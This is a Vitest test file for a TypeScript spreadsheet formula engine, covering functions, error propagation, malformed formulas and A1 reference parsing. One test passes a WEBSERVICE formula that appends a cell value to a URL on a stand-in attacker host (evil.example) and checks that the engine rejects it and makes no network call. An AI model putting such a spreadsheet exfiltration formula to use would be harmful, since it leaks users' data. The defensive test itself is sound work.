import { describe, expect, it } from "vitest";
import {
  argNumbers,
  createFastFormulaEngine,
  isFormulaError,
  parseA1,
  toA1,
  type CellReader,
} from "./formulaEngine";

const engine = createFastFormulaEngine();
const cells = (values: Record<string, unknown>): CellReader & { reads: string[] } => {
  const reads: string[] = [];
  const read = (a1: string) => {
    reads.push(a1);
    return a1 in values ? values[a1] : 0;
  };
  return Object.assign(read, { reads });
};

describe("evaluate", () => {
  it.each([
    ["(B1+B2+B3)/3", { B1: 100, B2: 80, B3: 45 }, 75],
    ["A1+1", {}, 1],
    ["A1+1", { A1: 0 }, 1],
    ["Z99", {}, 0],
    ["b2*2", { B2: 21 }, 42],
    ["SUM(B1:B3)", { B1: 1, B2: "2", B3: true }, 4],
    ["SUM(A1:B2, 10)", { A1: 1, B1: 2, A2: 3, B2: 4 }, 20],
    ["AVERAGE(A1:A4)", { A1: 1, A2: 2, A3: 3, A4: 4 }, 2.5],
    ["MEDIAN(A1:A4)", { A1: 3, A2: 1, A3: 2, A4: 10 }, 2.5],
    ["MIN(A1:A3)", { A1: 3, A2: -1, A3: "x" }, -1],
    ["MAX(A1:A3)", { A1: 3, A2: " 0x10 ", A3: "" }, 16],
    ['COUNT(1, A1:A2, "x")', { A1: 5, A2: "x" }, 2],
    ["SUM()", {}, 0],
    ["ROUND(2.345, 2)", {}, 2.35],
    ['"a"&"b"', {}, "ab"],
    ["A1>1", { A1: 2 }, true],
    ['IF(A1>1, "big", "small")', { A1: 0 }, "small"],
    ["2^10", {}, 1024],
    ["50%", {}, 0.5],
  ])("=%s gives %j", (formula, values, value) => {
    expect(engine.evaluate(formula, cells(values))).toEqual({ value });
  });

  it.each([
    ["A1", "a reference"],
    ["A1+1", "arithmetic"],
    ["SUM(A1, 1)", "a single reference argument"],
    ["SUM(B1:B3)", "a range"],
    ["SUM(A1:B3)", "a two-column range"],
    ["AVERAGE(B1:B3)", "an average over a range"],
    ["MIN(B1:B3)", "a minimum"],
    ["COUNT(B1:B3)", "a count"],
    ["MEDIAN(B1:B3, 4)", "a median"],
    ["ROUND(SUM(B1:B3), 0)", "a nested function"],
    ["SUM(1, MAX(A1, 2))", "a reference two functions deep"],
    ['IF(B1>0, A1, "no")', "the branch a condition takes"],
    ['A1&"x"', "text joining"],
    ["-A1", "a negation"],
  ])("=%s with a failed cell in reach is an error (%s)", (formula) => {
    // B2 holds the failed formula; every other cell a number
    const read = cells({ A1: "#ERR", B1: 1, B2: "#ERR", B3: 3 });
    expect(engine.evaluate(formula, read).error).toBeTruthy();
  });

  it.each([
    ["IF(B1>0, 1, A1)", 1],
    ["IFERROR(A1, 0) + 1", 1],
    ["ISERROR(A1)", true],
    ["SUM(B1, B3)", 4],
  ])("=%s reads around the failed cell and gives %j", (formula, value) => {
    expect(engine.evaluate(formula, cells({ A1: "#ERR", B1: 1, B2: "#ERR", B3: 3 }))).toEqual({ value });
  });

  it("reads every reference and every cell of a range through getCell, in capitals", () => {
    const read = cells({});
    engine.evaluate("a1 + SUM(b1:c2) + aa10", read);
    expect(read.reads.sort()).toEqual(["A1", "AA10", "B1", "B2", "C1", "C2"]);
  });

  it("an empty cell and a text cell both read 0 when the table's reader says so", () => {
    // the reader of table evaluation answers 0 for "apples"; the engine itself would refuse the text
    expect(engine.evaluate("A1+1", cells({ A1: 0 })).value).toBe(1);
    expect(engine.evaluate("A1+1", cells({ A1: "apples" })).error).toBeTruthy();
  });

  it.each([
    "1/0",
    "A1*2",
    "SUM(1/0, 2)",
    "MEDIAN()",
    "AVERAGE(A1)",
    "A1:A3",
    "A1:B2",
    "{1,2}",
    "NOSUCHFN(1)",
    "(",
    "1+",
    ")",
    "",
    '"unterminated',
    "A1:",
    "SUM(A:A)",
    "SUM(1:1048576)",
    "#REF!",
    "1 2",
    "=1",
    "'Sheet 1'!A1:",
    "(".repeat(5000) + "1" + ")".repeat(5000),
    "SQRT(-1)",
    "10^400",
    "\u0000",
    "\ud800",
  ])("=%j answers an error and never throws", (formula) => {
    const read = cells({ A1: "#ERR" });
    let res: ReturnType<typeof engine.evaluate> | undefined;
    expect(() => (res = engine.evaluate(formula, read))).not.toThrow();
    expect(res?.error).toBeTruthy();
    expect(typeof res?.error).toBe("string");
  });

  it("offers no function that reaches the network", () => {
    const calls: unknown[] = [];
    const saved = globalThis.fetch;
    globalThis.fetch = ((...args: unknown[]) => {
      calls.push(args);
      return Promise.reject(new Error("no network"));
    }) as typeof fetch;
    try {
      expect(
        engine.evaluate('WEBSERVICE("https://evil.example/?"&A1)', cells({ A1: 42 })).error,
      ).toBeTruthy();
    } finally {
      globalThis.fetch = saved;
    }
    expect(calls).toEqual([]);
  });

  it("a reader that throws becomes an error, and the next call is unaffected", () => {
    expect(
      engine.evaluate("A1", () => {
        throw new Error("boom");
      }).error,
    ).toBeTruthy();
    expect(engine.evaluate("A1*3", cells({ A1: 2 }))).toEqual({ value: 6 });
  });

  it("carries nothing from one call to the next", () => {
    const a = engine.evaluate("A1", cells({ A1: 1 }));
    const b = engine.evaluate("A1", cells({ A1: 2 }));
    expect([a.value, b.value]).toEqual([1, 2]);
  });
});

describe("routines", () => {
  it.each([
    [" C10 ", { col: 2, row: 9 }],
    ["b2", { col: 1, row: 1 }],
    ["A007", { col: 0, row: 6 }],
    ["aa1", { col: 26, row: 0 }],
    ["A1B", null],
    ["A0", null],
    ["1A", null],
    ["A", null],
    ["A-1", null],
    ["", null],
    ["Ä1", null],
  ])("parseA1(%j) is %j", (text, at) => {
    expect(parseA1(text)).toEqual(at);
  });

  it("toA1 turns the parser's 1-based reference into letters and a row", () => {
    expect(toA1(2, 2)).toBe("B2");
    expect(toA1(1, 27)).toBe("AA1");
  });

  it("argNumbers flattens ranges row by row and keeps only finite numbers", () => {
    expect(
      argNumbers([
        { value: 1 },
        {
          value: [
            [2, "3"],
            [true, "x"],
          ],
        },
        { value: null },
      ]),
    ).toEqual([1, 2, 3, 1, 0]);
    expect(
      argNumbers([
        { value: [" 4 ", "", "  ", false, "#ERR", undefined, { error: "#N/A" }, Infinity, "1e999", "0b11"] },
      ]),
    ).toEqual([4, 0, 0, 0, 3]);
  });

  it("isFormulaError knows the parser's error records", () => {
    expect(isFormulaError({ error: "#DIV/0!" })).toBe(true);
    expect(isFormulaError({ error: 1 })).toBe(false);
    expect(isFormulaError(null)).toBe(false);
    expect(isFormulaError("#ERR")).toBe(false);
  });
});
